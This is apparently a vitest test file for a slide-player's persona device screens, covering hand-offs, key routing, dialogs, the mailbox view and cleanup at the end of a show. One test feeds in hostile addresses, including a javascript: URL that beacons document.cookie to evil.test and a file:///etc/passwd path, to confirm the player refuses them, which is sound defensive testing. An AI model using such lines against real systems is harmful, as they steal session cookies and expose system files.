// Persona screens in a show, on the fake platform: hand-off and return, the mailbox, the layer
// order, and what the show's start, end and a Builder save do to screens.
import { readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { describe, expect, it, vi } from "vitest";
import type { PersonaView } from "../../src/main/player/persona-view";
import type { Player } from "../../src/main/player/player";
import { FakePlatform, type FakeWindow, fakeDisplay } from "../helpers/fake-platform";
import type { FakeAppView, FakeRemotePage } from "../helpers/fake-views";
import { useTempHome } from "../helpers/use-temp-home";

const dirs = useTempHome();

const laptop = fakeDisplay("1", { x: 0, y: 0, width: 1920, height: 1080 }, { internal: true });

const STEP = {
  kind: "click",
  target: { role: "button", label: "Send", css: null, index: null },
  value: null,
  note: null,
};
const SLIDES = [
  { id: "a" },
  { id: "b" },
  { id: "c", demo: { persona: null, screen: null, auto: false, script: [STEP] } },
];

async function playing() {
  const { Player } = await import("../../src/main/player/player");
  const platform = new FakePlatform([laptop]);
  await platform.app.whenReady();
  const onChange = vi.fn();
  const player: Player = new Player(platform, () => "tesk-deck://slides/", onChange, ["idp.test"]);
  const path = join(dirs.folder, "Talk.deck.json");
  writeFileSync(path, JSON.stringify({ title: "Talk", slides: SLIDES }));
  await player.play(path);
  const win = platform.created.findLast((w) => w.options.title === "Slide Player") as FakeWindow;
  player.fullScreen.entered();
  const notes: string[] = [];
  vi.spyOn(player, "tellNotes").mockImplementation((operation, ...args) => {
    notes.push(`${operation}(${JSON.stringify(args).slice(1, -1)})`);
  });
  /** A message of the deck page. */
  const deck = async (body: Record<string, unknown>) => {
    win.web.exposed.get("webkit.messageHandlers.player.postMessage")!(body);
    await settle();
  };
  const at = (index: number) => deck({ action: "position", index, total: 3, key: `slide:${index}` });
  const view = (key: string) => player.screens.views.get(key)!;
  return { player, platform, win, notes, deck, at, view, onChange, deckCalls: () => win.web.deckCalls() };
}

const settle = () => new Promise((r) => setImmediate(r));
const page = (view: PersonaView) => view.web.page as FakeRemotePage;
const SHOP = {
  app: "device",
  session: "ada",
  device: "iphone-16",
  url: "https://shop.test/",
  label: "Ada's phone",
};
const PHONE = "ada|iphone-16|portrait";

describe("the end of a show", () => {
  it("destroys every screen, forgets their pages and closes the partitions gracefully", async () => {
    const { player, platform } = await playing();
    const { DEVICES } = await import("../../src/common/devices");
    const view = await player.screens.createView("ada|desktop|portrait", "ada", DEVICES.desktop, false);
    player.screens.deviceURLs.set(view.key, "https://shop.test/");
    player.endPresentation();
    expect(view.web.isDestroyed() && view.stage.isDestroyed()).toBe(true);
    expect([player.screens.views.size, player.screens.deviceURLs.size]).toEqual([0, 0]);
    expect(platform.views.partitionsClosed).toBe(1);
  });
});

describe("showDevice", () => {
  it("tells the deck about a device it doesn't know, and makes nothing", async () => {
    const { player, deck, deckCalls } = await playing();
    await deck({ action: "show", ...SHOP, device: "walkman" });
    expect(deckCalls()).toEqual(['handoffFailed("device walkman")']);
    expect(player.screens.views.size).toBe(0);
  });

  it.each([
    ["a script", "javascript:navigator.sendBeacon('https://evil.test/',document.cookie)", "javascript:"],
    ["a document", "data:text/html,<script>alert(1)</script>", "data:"],
    ["a local file outside the deck's folder", "file:///etc/passwd", "file:///etc/passwd"],
  ])("refuses %s as an address, tells the deck and logs it, and loads nothing", async (_, url, named) => {
    const { player, deck, deckCalls } = await playing();
    await deck({ action: "prepare", ...SHOP, url });
    await deck({ action: "show", ...SHOP, url });
    expect(deckCalls()).toEqual(['handoffFailed("Ada\'s phone")']);
    expect(player.screens.views.size).toBe(0);
    const log = readFileSync(join(dirs.home, ".local", "state", "TESK Slide Player", "TESK.log"), "utf8");
    expect(log).toContain(`session ada on iphone-16 portrait: not loading ${named}`);
  });

  it("tells the deck when a screen can't be made", async () => {
    const { player, platform, deck, deckCalls } = await playing();
    platform.views.failRemote = "no engine";
    await deck({ action: "show", ...SHOP });
    expect(deckCalls()).toEqual(['handoffFailed("Ada\'s phone")']);
    expect(player.screens.shown).toBeNull();
  });

  it("prepares a screen out of sight, laid out and loading, and never moves it to another address", async () => {
    const { deck, view, onChange } = await playing();
    await deck({ action: "prepare", ...SHOP });
    const phone = view(PHONE);
    expect(page(phone).loads).toEqual(["https://shop.test/"]);
    expect([phone.web.isAttached(), phone.web.getBounds()]).toEqual([
      false,
      { x: 765, y: 118, width: 390, height: 844 },
    ]);
    expect(phone.caption).toBe("Ada's phone");
    expect(onChange).toHaveBeenCalledTimes(2);
    await deck({ action: "prepare", ...SHOP, url: "https://elsewhere.test/", label: "Other" });
    await deck({ action: "prepare", ...SHOP, label: "Other" });
    expect([page(phone).loads, phone.caption]).toEqual([["https://shop.test/"], "Ada's phone"]);
  });

  it("makes a prepared screen's QR card out of sight, so it comes up with the page", async () => {
    const { platform, deck, at, view } = await playing();
    const qr = Array.from({ length: 21 }, () => "1".repeat(21));
    await deck({ action: "prepare", ...SHOP, qr });
    await settle();
    const card = view(PHONE).qrView!;
    expect([platform.views.created.length, card.isAttached()]).toEqual([3, false]);
    await at(2);
    await deck({ action: "show", ...SHOP, qr, slideId: "c" });
    expect(platform.views.order).toEqual([view(PHONE).stage, view(PHONE).web, card]);
    expect(platform.views.created).toHaveLength(3);
  });

  it.each([
    ["a clicker's page key goes on to the deck", "PageDown", ["PageDown"]],
    ["a key the deck doesn't take is dropped", "KeyA", []],
    ["Esc is the player's: it asks to end", "Escape", []],
  ])("a press on a screen out of sight goes to the show: %s", async (_, key, pressed) => {
    const { player, deck, view, win, platform } = await playing();
    platform.dialogs.question = () => new Promise(() => {});
    await deck({ action: "prepare", ...SHOP });
    page(view(PHONE)).press(key);
    await settle();
    expect([platform.keyboard.window, win.web.pressed]).toEqual([win, pressed]);
    expect(player.confirming).toBe(key === "Escape");
  });

  it("pages the deck once per real press while Page Down is held on a screen out of sight", async () => {
    const { deck, view, win } = await playing();
    await deck({ action: "prepare", ...SHOP });
    const phone = page(view(PHONE));
    phone.press("PageDown");
    for (let i = 0; i < 5; i++) phone.press("PageDown", true);
    phone.press("PageDown");
    await settle();
    expect(win.web.pressed).toEqual(["PageDown", "PageDown"]);
  });

  it("prepares a screen once when the deck asks for it from several demo points at its start", async () => {
    const { deck, view } = await playing();
    void deck({ action: "prepare", ...SHOP });
    void deck({ action: "prepare", ...SHOP, url: "https://shop.test/orders" });
    await deck({ action: "prepare", ...SHOP, url: "https://shop.test/cart" });
    await settle();
    expect(page(view(PHONE)).loads).toEqual(["https://shop.test/"]);
  });

  it("makes one screen when two requests for it come at once", async () => {
    const { player, platform, deck } = await playing();
    void deck({ action: "prepare", ...SHOP });
    await deck({ action: "show", ...SHOP, slideId: "c" });
    await settle();
    expect(player.screens.views.size).toBe(1);
    expect(platform.views.created).toHaveLength(2);
  });

  it("puts the screen on show: stage, then page, keyboard to the page, live in the notes with its steps", async () => {
    const { platform, deck, at, view, notes } = await playing();
    await at(2);
    await deck({ action: "show", ...SHOP, slideId: "c", script: [STEP, { kind: "bogus" }] });
    const phone = view(PHONE);
    expect(platform.views.order).toEqual([phone.stage, phone.web]);
    expect(platform.views.keyboard).toBe(phone.web);
    expect(phone.script).toEqual([STEP]);
    expect(notes).toContain('setLive("Ada\'s phone")');
    expect(notes).toContain(
      'setScript({"recording":false,"steps":["Click \\"Send\\""],"pos":0,"busy":false})',
    );
    await deck({ action: "show", ...SHOP, device: "ipad-air", label: undefined, slideId: "c" });
    expect(phone.web.isAttached()).toBe(false);
    expect(notes.at(-2)).toBe('setLive("ada on iPad Air 11\\"")');
  });

  it("keeps a screen whose page went away standing: its stage takes the keys, a new page loads its hand-off", async () => {
    const { platform, deck, at, view } = await playing();
    await at(2);
    await deck({ action: "show", ...SHOP, slideId: "c" });
    const phone = view(PHONE);
    const gone = phone.web;
    // The keys go to the stage while there is no page; the new one has them once it is there.
    const holders: unknown[] = [];
    const hold = platform.views.holdKeyboard.bind(platform.views);
    platform.views.holdKeyboard = async (holder) => {
      holders.push(holder);
      await hold(holder);
    };
    gone.destroy();
    await settle();
    await settle();
    expect(phone.web).not.toBe(gone);
    expect(page(phone).loads).toEqual(["https://shop.test/"]);
    expect(platform.views.order).toEqual([phone.stage, phone.web]);
    expect(holders[0]).toBe(phone.stage);
    expect(platform.views.keyboard).toBe(phone.web);
  });

  it("gives the keys to the stage of a page left crashed, and back to the page once it loads again", async () => {
    const { platform, deck, at, view } = await playing();
    await at(2);
    await deck({ action: "show", ...SHOP, slideId: "c" });
    const phone = view(PHONE);
    for (let i = 0; i < 3; i++) page(phone).crash();
    await settle();
    expect(platform.views.keyboard).toBe(phone.stage);
    page(phone).navigate("https://shop.test/");
    await settle();
    expect(platform.views.keyboard).toBe(phone.web);
  });

  // The slide the presenter comes back from, the steps played before, the loads and the step after.
  it.each([
    ["the same slide again", 2, 1, [], 1],
    ["the same slide again, every step played", 2, 2, [], 0],
    ["another slide", 1, 1, ["https://shop.test/"], 0],
  ])("coming back from %s", async (_, slide, played, reloads, pos) => {
    const { deck, at, view, win } = await playing();
    await at(2);
    await deck({ action: "show", ...SHOP, slideId: "c", script: [STEP, STEP] });
    const phone = view(PHONE);
    page(phone).navigate("https://shop.test/");
    phone.pos = played;
    win.web.press("ArrowLeft");
    await settle();
    await at(slide);
    await deck({ action: "show", ...SHOP, slideId: slide === 2 ? "c" : "b", script: [STEP, STEP] });
    expect(page(phone).loads.slice(1)).toEqual(reloads);
    expect(phone.pos).toBe(pos);
  });
});

describe("a page's question box", () => {
  const ALERT = {
    kind: "alert",
    message: "Saved!",
    defaultPrompt: "",
    url: "https://shop.test/cart",
  } as const;

  it("is answered OK at once on a page out of sight, with no card", async () => {
    const { platform, deck, view } = await playing();
    await deck({ action: "prepare", ...SHOP });
    const made = platform.views.created.length;
    page(view(PHONE)).dialogs.emit({ ...ALERT, kind: "prompt", defaultPrompt: "Ada" });
    await settle();
    expect(page(view(PHONE)).answers).toEqual([{ accept: true, text: "Ada" }]);
    expect(platform.views.created).toHaveLength(made);
  });

  it("is drawn on a card over the page on show, the keys staying with the show, until the presenter answers", async () => {
    const { player, platform, deck, at, view } = await playing();
    await at(2);
    await deck({ action: "show", ...SHOP, slideId: "c" });
    const phone = view(PHONE);
    page(phone).dialogs.emit({ ...ALERT, kind: "confirm", message: "Leave the cart?" });
    await settle();
    const card = phone.dialogView as FakeAppView;
    expect([card.query, card.pushes.at(-1)]).toEqual([
      { mode: "dialog" },
      {
        channel: "stage:dialog",
        value: { kind: "confirm", host: "shop.test", message: "Leave the cart?", answer: "" },
      },
    ]);
    expect(platform.views.order).toEqual([phone.stage, phone.web, card]);
    expect(card.getBounds()).toEqual({ x: 773, y: 118, width: 374, height: 196 });
    expect(platform.views.keyboard).toBe(phone.stage);

    // Esc leaves the screen with its card; back on show, the card comes too.
    player.handoff.hideDevice();
    expect(card.isAttached()).toBe(false);
    await deck({ action: "show", ...SHOP, slideId: "c" });
    expect(platform.views.order).toEqual([phone.stage, phone.web, card]);

    await player.dialogs.answer(card.page!, { accept: false });
    expect(page(phone).answers).toEqual([{ accept: false }]);
    expect(card.isAttached()).toBe(false);
    expect(platform.views.keyboard).toBe(phone.web);
  });
});

describe("returning to the slides", () => {
  async function onShow() {
    const rig = await playing();
    await rig.at(2);
    await rig.deck({ action: "show", ...SHOP, slideId: "c" });
    return { ...rig, phone: rig.view(PHONE) };
  }

  it.each([
    ["Esc", "Escape"],
    ["←", "ArrowLeft"],
  ])("%s takes the screen out at once and resumes without advancing", async (_, key) => {
    const { phone, deckCalls, notes, win, player } = await onShow();
    page(phone).press(key);
    await settle();
    expect([phone.web.isAttached(), phone.stage.isAttached(), player.screens.shown]).toEqual([
      false,
      false,
      null,
    ]);
    expect(deckCalls()).toEqual(["resume(false)"]);
    expect(notes.slice(-2)).toEqual(["setScript(null)", "setLive(null)"]);
    expect(win.web.claims).toContain("Escape|00000");
  });

  it("→ with no steps left resumes advancing and keeps the screen in view for 300 ms", async () => {
    const { phone, deckCalls } = await onShow();
    vi.useFakeTimers({ toFake: ["setTimeout", "clearTimeout"] });
    phone.script = null;
    page(phone).press("ArrowRight");
    await vi.advanceTimersByTimeAsync(0);
    expect(deckCalls()).toEqual(["resume(true)"]);
    expect(phone.web.isAttached()).toBe(true);
    await vi.advanceTimersByTimeAsync(300);
    expect(phone.web.isAttached()).toBe(false);
  });

  it.each([
    ["Ctrl+Alt+→ moves on", "control+alt+ArrowRight", "resume(true)"],
    ["Ctrl+Alt+← stays", "control+alt+ArrowLeft", "resume(false)"],
  ])("brings the show back while another application has the keyboard: %s", async (_, key, resumed) => {
    const { phone, platform, win, deckCalls } = await onShow();
    win.hide();
    // Nothing of the application's has the keyboard: neither a window nor a screen.
    platform.keyboard.window = null;
    platform.views.keyboard = null;
    page(phone).press(key);
    await settle();
    expect([win.visible, win.hasKeyboard, deckCalls()]).toEqual([true, true, [resumed]]);
  });

  it("lets a new hand-off within the 300 ms stay on show", async () => {
    const { phone, deck, player } = await onShow();
    vi.useFakeTimers({ toFake: ["setTimeout", "clearTimeout"] });
    player.keys.returnHotkey(true);
    await vi.advanceTimersByTimeAsync(100);
    await deck({ action: "show", ...SHOP, session: "bob", slideId: "c" });
    await vi.advanceTimersByTimeAsync(500);
    expect(phone.web.isAttached()).toBe(false);
    expect(player.screens.shown).toBe("bob|iphone-16|portrait");
  });

  it("goes to a slide from the notes window with the screen taken out and the deck resumed in place", async () => {
    const { phone, player, deckCalls } = await onShow();
    player.notesLink.goToSlide(0);
    await settle();
    expect(phone.web.isAttached()).toBe(false);
    expect(deckCalls()).toEqual(["resume(false)", "goTo(0)"]);
  });

  it.each([
    ["Ctrl+=", "control+alt+Equal", (p: FakeRemotePage) => p.pinches.length, 1],
    ["Ctrl+R", "control+KeyR", (p: FakeRemotePage) => p.loads.length, 2],
    ["Ctrl+[", "control+BracketLeft", (p: FakeRemotePage) => p.historySteps[0], -1],
  ])("%s works on the screen on show", async (_, key, seen, expected) => {
    const { phone } = await onShow();
    page(phone).navigate("https://shop.test/");
    page(phone).press(key);
    await settle();
    await settle();
    expect(seen(page(phone))).toBe(expected);
  });
});

describe("the mailbox", () => {
  const MAIL = { app: "device", session: "mail", device: "desktop", url: "https://mail.test/", role: "mail" };

  it("says so when the deck has none", async () => {
    const { win, deckCalls } = await playing();
    win.web.press("control+alt+KeyM");
    await settle();
    expect(deckCalls()).toEqual(['handoffFailed("the mailbox (no mail view in this deck)")']);
  });

  it("comes up from the slides and goes back to them", async () => {
    const { win, deck, view, player, deckCalls } = await playing();
    await deck({ action: "prepare", ...MAIL });
    win.web.press("control+alt+KeyM");
    await settle();
    const mail = view("mail|desktop|portrait");
    expect(player.screens.shown).toBe(mail.key);
    page(mail).press("control+alt+KeyM");
    await settle();
    expect([player.screens.shown, mail.web.isAttached(), deckCalls()]).toEqual([null, false, []]);
  });

  it("comes up over a persona screen and goes back to it", async () => {
    const { deck, at, view, player, notes } = await playing();
    await deck({ action: "prepare", ...MAIL });
    await at(2);
    await deck({ action: "show", ...SHOP, slideId: "c" });
    page(view(PHONE)).press("control+alt+KeyM");
    await settle();
    expect(player.screens.shown).toBe("mail|desktop|portrait");
    page(view("mail|desktop|portrait")).press("control+alt+KeyM");
    await settle();
    expect(player.screens.shown).toBe(PHONE);
    expect(notes.at(-2)).toBe('setLive("Ada\'s phone")');
  });
});

describe("a Builder save during the show", () => {
  it("gives a screen its slide's new steps, or holds them while a step plays", async () => {
    const { player, deck, at, view } = await playing();
    await at(2);
    await deck({ action: "show", ...SHOP, slideId: "c", script: [STEP, STEP] });
    const phone = view(PHONE);
    phone.pos = 2;
    const path = join(dirs.folder, "Talk.deck.json");
    player.deckSaved(path);
    expect([phone.script, phone.pos]).toEqual([[STEP], 1]);
    phone.busy = true;
    const slides = SLIDES.map((s) => (s.id === "c" ? { ...s, demo: { ...s.demo!, script: null } } : s));
    writeFileSync(path, JSON.stringify({ title: "Talk", slides }));
    player.deckSaved(path);
    expect([phone.script, phone.pending]).toEqual([[STEP], null]);
    expect(player.screens.views.size).toBe(1);
  });
});
